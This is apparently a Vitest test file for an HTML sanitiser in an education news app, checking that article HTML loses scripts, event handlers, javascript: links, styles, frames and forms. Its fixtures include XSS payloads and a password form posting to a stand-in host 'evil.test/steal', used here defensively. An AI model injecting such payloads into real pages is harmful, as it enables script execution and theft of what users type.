import './domQuirks.fixtures'
import { describe, expect, it } from 'vitest'
import { articleHtml, linkTarget } from './richText'

describe('article HTML', () => {
  it.each([
    ['script elements', '<p>a</p><script>window.hacked = 1</script>', '<p>a</p>'],
    ['event handlers', '<img src="x.png" onerror="alert(1)" alt="">', '<img src="x.png" alt="">'],
    ['script addresses', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['style elements, which would restyle the whole app', '<style>body{display:none}</style><p>a</p>', '<p>a</p>'],
    ['embedded objects', '<object data="x.swf"></object><p>a</p>', '<p>a</p>'],
    ['handlers next to a removed element', '<section><script>x</script><span onclick="a()">a</span></section>', '<section><span>a</span></section>'],
    ['scripts inside an unknown element', '<foo><script>x</script><b onclick="b()">k</b></foo>', '<b>k</b>'],
    ['forms and every control, which would post what the user types elsewhere',
      '<form action="https://evil.test/steal" method="post"><fieldset><input name="pw" type="password"><select><option>a</option></select><textarea>t</textarea><button formaction="https://evil.test/">提交</button></fieldset></form><p>a</p>',
      // Their text stays as plain text.
      'at提交<p>a</p>'],
    ['frames, image maps and dialogs', '<iframe src="https://evil.test"></iframe><map name="m"><area href="https://evil.test" shape="rect"></map><dialog open>d</dialog><p>a</p>', 'd<p>a</p>'],
    ['link targets and pings', '<a href="https://x.test/" target="_top" ping="https://evil.test/">x</a>', '<a href="https://x.test/" data-href="https://x.test/">x</a>'],
    ['autoplay and preloading of media, which get controls',
      '<video src="https://x.test/a.mp4" poster="https://x.test/a.jpg" autoplay muted loop preload="auto"></video><audio src="https://x.test/a.mp3" autoplay=""></audio><img src="https://x.test/p.png" alt="">',
      '<video src="https://x.test/a.mp4" poster="https://x.test/a.jpg" muted="" loop="" controls="" preload="none"></video><audio src="https://x.test/a.mp3" controls="" preload="none"></audio><img src="https://x.test/p.png" alt="">'],
  ])('drops %s', (_, html, out) => {
    expect(articleHtml(html)).toBe(out)
  })

  it('lays the tag style over the element\'s own style, so that it wins', () => {
    const out = articleHtml('<P style="color:red">x</P><p>y</p><em>z</em>', { p: 'color:#606266;' })
    expect(out).toBe('<p style="color:red;color:#606266;">x</p><p style="color:#606266;">y</p><em>z</em>')
  })

  it('keeps text, pictures and links as written', () => {
    const box = document.createElement('div')
    box.innerHTML = articleHtml('<div><span>州教育局</span><img src="http://f/1.svg" alt=""><a href="http://f/a.html">a</a></div>')
    expect(box.textContent).toBe('州教育局a')
    expect(box.querySelector('div > img')?.getAttribute('src')).toBe('http://f/1.svg')
    // A real link to the keyboard and to a screen reader; the tap handler reads its address.
    expect(box.querySelector('div > a')?.getAttribute('href')).toBe('http://f/a.html')
    expect(box.querySelector('div > a')?.getAttribute('data-href')).toBe('http://f/a.html')
  })

  it.each([
    ['a picture without a text is decoration', '<p><img src="a.png"></p>', ''],
    ['a picture in a figure says its caption', '<figure><img src="a.png"><figcaption> 校门 </figcaption></figure>', '校门'],
    ['a picture keeps its own text', '<figure><img src="a.png" alt="操场"><figcaption>校门</figcaption></figure>', '操场'],
  ])('%s', (_, html, alt) => {
    const box = document.createElement('div')
    box.innerHTML = articleHtml(html)
    expect(box.querySelector('img')?.getAttribute('alt')).toBe(alt)
  })
})

describe('links in an article', () => {
  it.each([
    ['http://127.0.0.1:8787/outside/news/1.html', 'http://127.0.0.1:8787/outside/news/1.html'],
    [' https://edu.example/a?b=1 ', 'https://edu.example/a?b=1'],
    // The gate decides about everything else.
    ['/pages/index/home', '/pages/index/home'],
    ['#section-2', null],
    ['', null],
    [null, null],
  ])('%s is handed to the gate as %s', (href, target) => {
    expect(linkTarget(href)).toBe(target)
  })
})
